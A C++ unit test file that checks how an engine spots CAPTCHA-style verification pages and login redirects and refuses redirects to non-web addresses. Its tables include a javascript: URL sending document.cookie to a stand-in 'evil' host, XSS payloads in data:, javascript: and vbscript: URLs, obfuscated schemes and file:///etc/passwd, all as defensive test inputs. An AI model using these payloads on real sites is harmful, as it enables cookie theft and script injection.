// SPDX-FileCopyrightText: 2026 the Rivadov developers
// SPDX-License-Identifier: GPL-3.0-or-later
// Walls: a verification page or a login redirect told from any other answer.
#include "engine/walls.h"

#include <gtest/gtest.h>

namespace rivadov {
namespace {

// Each row is one answer: the status, the address asked for, the address the transfer ended at,
// the Location header and the body. A verification wall needs both a page that looks like a check
// and a status from 401, 403, 429 or 503. A login wall comes from a Location or a final address
// whose path names a login page, unless that page was the one asked for.
TEST(Walls, VerificationPagesAndLoginRedirectsFromATable) {
  const struct {
    long status;
    const char* request;
    const char* effective;
    const char* location;
    const char* body;
    // The kind DetectWall must return for the row; kNone means the answer is treated as an
    // ordinary one.
    WallKind kind;
  } cases[] = {
      {503, "http://s/p.jpg", "", "", "<html><head><title>Just a moment...</title></head>", WallKind::kVerification},
      {403, "http://s/p.jpg", "", "", "<form id=\"challenge-form\" action=\"/x\">", WallKind::kVerification},
      {429, "http://s/a", "", "", "<div class=\"g-recaptcha\" data-sitekey=\"k\"></div>", WallKind::kVerification},
      {401, "http://s/a", "", "", "<p>Checking your browser before accessing</p>", WallKind::kVerification},
      {503, "http://s/a", "", "", "<p>\xe8\xaf\xb7\xe5\xae\x8c\xe6\x88\x90\xe5\xae\x89\xe5\x85\xa8\xe9\xaa\x8c\xe8\xaf\x81</p>",
       WallKind::kVerification},
      // The same pages with another status, or a plain error page: no wall.
      {200, "http://s/a", "", "", "<title>Just a moment...</title>", WallKind::kNone},
      {404, "http://s/a", "", "", "<form id=\"challenge-form\">", WallKind::kNone},
      {503, "http://s/a", "", "", "<h1>Service Unavailable</h1>", WallKind::kNone},
      {403, "http://s/a", "", "", "Forbidden", WallKind::kNone},
      // Login redirects, followed or not.
      {302, "http://s/a", "", "http://s/login?next=/a", "", WallKind::kLogin},
      {302, "http://s/a", "", "https://passport.s.com/?r=1", "", WallKind::kLogin},
      {200, "http://s/a", "http://s/account/signin", "", "<form>", WallKind::kLogin},
      {200, "http://s/a", "http://s/user/sign-in?x", "", "", WallKind::kLogin},
      // Redirects elsewhere, or a login page asked for itself: no wall.
      {302, "http://s/a", "", "http://s/b", "", WallKind::kNone},
      {200, "http://s/login", "http://s/login", "", "", WallKind::kNone},
      {200, "http://s/a", "http://s/blogin/x", "", "", WallKind::kNone},
      {200, "http://s/a", "http://s/catalog/loginless", "", "", WallKind::kNone},
  };
  for (const auto& c : cases) {
    WallAnswer a;
    a.status = c.status;
    a.requestUrl = c.request;
    a.effectiveUrl = c.effective;
    a.location = c.location;
    a.body = c.body;
    // The failure message prints the row's fields so that a failing case in the table can be
    // found.
    EXPECT_EQ(DetectWall(a), c.kind) << c.status << " " << c.request << " " << c.effective << c.location << " " << c.body;
  }
}

// WallAddress picks the address handed to the person. For a login redirect it is the Location,
// made absolute against the address asked for. For a verification page it is the address asked
// for.
TEST(Walls, TheAddressHandedToThePerson) {
  WallAnswer a;
  a.requestUrl = "http://s/p.jpg";
  a.status = 302;
  a.location = "http://s/login";
  EXPECT_EQ(WallAddress(a, WallKind::kLogin), "http://s/login");
  // A redirect from the site's root is made whole.
  a.location = "/login?next=/p.jpg";
  EXPECT_EQ(WallAddress(a, WallKind::kLogin), "http://s/login?next=/p.jpg");
  a.requestUrl = "http://s:8080";
  // A request address with a port and no path keeps its port in the joined result.
  EXPECT_EQ(WallAddress(a, WallKind::kLogin), "http://s:8080/login?next=/p.jpg");
  a.requestUrl = "http://s/p.jpg";
  a.status = 503;
  a.location.clear();
  // A verification wall has no Location, so the picture's own address is returned.
  EXPECT_EQ(WallAddress(a, WallKind::kVerification), "http://s/p.jpg");
  // IsLoginAddress looks at the whole address, so a host named login counts. An empty address is
  // not one.
  EXPECT_TRUE(IsLoginAddress("https://login.example.com/"));
  EXPECT_FALSE(IsLoginAddress("https://example.com/"));
  EXPECT_FALSE(IsLoginAddress(""));
}

// A redirect to an address that is no web page is no wall, whatever it looks
// like, and is told as such; relative ones are made whole from the address
// asked for and stay walls of the site.
TEST(Walls, ARedirectToAnAddressThatIsNoWebPageIsNoWall) {
  // Each row gives a Location, whether it leaves the web, the wall kind it yields and, for a wall,
  // the address handed on.
  const struct {
    const char* location;
    bool offTheWeb;
    WallKind kind;
    const char* address;  // handed to the person, for a wall
  } cases[] = {
      {"javascript:new Image().src='//evil/'+document.cookie//login", true, WallKind::kNone, ""},
      {"JavaScript:alert(1)//login", true, WallKind::kNone, ""},
      {"  \tjava\tscript:alert(1)//login", true, WallKind::kNone, ""},
      {"java\nscript:alert(1)//login", true, WallKind::kNone, ""},
      {"\x01javascript:alert(1)//login", true, WallKind::kNone, ""},
      {"file:///home/ann/pictures/1.t/1.login.html", true, WallKind::kNone, ""},
      {"FILE:/etc/login.defs", true, WallKind::kNone, ""},
      {"data:text/html,<script>alert(1)</script>//login", true, WallKind::kNone, ""},
      {"qrc:/rivadov/help/login.html", true, WallKind::kNone, ""},
      {"vbscript:msgbox(1)//login", true, WallKind::kNone, ""},
      {"view-source:http://s/login", true, WallKind::kNone, ""},
      {"blob:http://s/login", true, WallKind::kNone, ""},
      {"ftp://s/login", true, WallKind::kNone, ""},
      {"about:blank#login", true, WallKind::kNone, ""},
      // Web pages: absolute, from the root, without a scheme, relative.
      {"https://s/login", false, WallKind::kLogin, "https://s/login"},
      {" HTTP://s/login ", false, WallKind::kLogin, " HTTP://s/login "},
      {"/account/login?next=/a/p.jpg", false, WallKind::kLogin, "http://s:81/account/login?next=/a/p.jpg"},
      {"//passport.s.com/in", false, WallKind::kLogin, "http://passport.s.com/in"},
      {"\\\\passport.s.com/in", false, WallKind::kLogin, "http://passport.s.com/in"},
      {"login.html", false, WallKind::kLogin, "http://s:81/a/login.html"},
      {"../login", false, WallKind::kLogin, "http://s:81/a/../login"},
      {"other.html", false, WallKind::kNone, ""},
      {"", false, WallKind::kNone, ""},
  };
  // Every row uses the same 302 request. Only the Location changes, so any difference in the
  // outcome comes from the Location alone.
  for (const auto& c : cases) {
    WallAnswer a;
    a.status = 302;
    a.requestUrl = "http://s:81/a/p.jpg?x=1";
    a.location = c.location;
    EXPECT_EQ(RedirectsOffTheWeb(a), c.offTheWeb) << c.location;
    const WallKind kind = DetectWall(a);
    EXPECT_EQ(kind, c.kind) << c.location;
    // Only a wall has an address to hand on. Every address handed on must be an absolute http or
    // https one, so nothing off the web can reach the person.
    if (kind != WallKind::kNone) {
      EXPECT_EQ(WallAddress(a, kind), c.address) << c.location;
      EXPECT_TRUE(IsWebAddress(WallAddress(a, kind))) << c.location;
    }
    // Not a redirect: the Location means nothing.
    a.status = 200;
    // With a 200 status the same Location is ignored, so even the javascript: rows give false
    // here.
    EXPECT_FALSE(RedirectsOffTheWeb(a)) << c.location;
  }
}

// AddressScheme lowercases the scheme and ignores whitespace and control bytes, in and around it:
// "jav\tascript" reads as "javascript". It finds no scheme in a string that starts with a digit or
// a slash. IsWebAddress also needs http or https followed by "//", so "http:login" and "http:/"
// fail.
TEST(Walls, OnlyWholeHttpAddressesAreWebAddresses) {
  const struct {
    const char* address;
    const char* scheme;
    bool web;
  } cases[] = {
      {"http://s/login", "http", true},
      {"HTTPS://s:8443/", "https", true},
      {"  https://s/\t", "https", true},
      {"http:login", "http", false},
      {"http:/", "http", false},
      {"javascript:alert(1)", "javascript", false},
      {"jav\tascript:alert(1)", "javascript", false},
      {"file:///etc/passwd", "file", false},
      {"data:,x", "data", false},
      {"qrc:/rivadov/help/index.html", "qrc", false},
      {"s/login", "", false},
      {"/login", "", false},
      {"//s/login", "", false},
      {"1http://s/", "", false},
      {"", "", false},
  };
  for (const auto& c : cases) {
    // Both checks run on each row, so a scheme can be recognised while the address is still
    // refused as a web address.
    EXPECT_EQ(AddressScheme(c.address), c.scheme) << c.address;
    EXPECT_EQ(IsWebAddress(c.address), c.web) << c.address;
  }
}

}  // namespace
}  // namespace rivadov
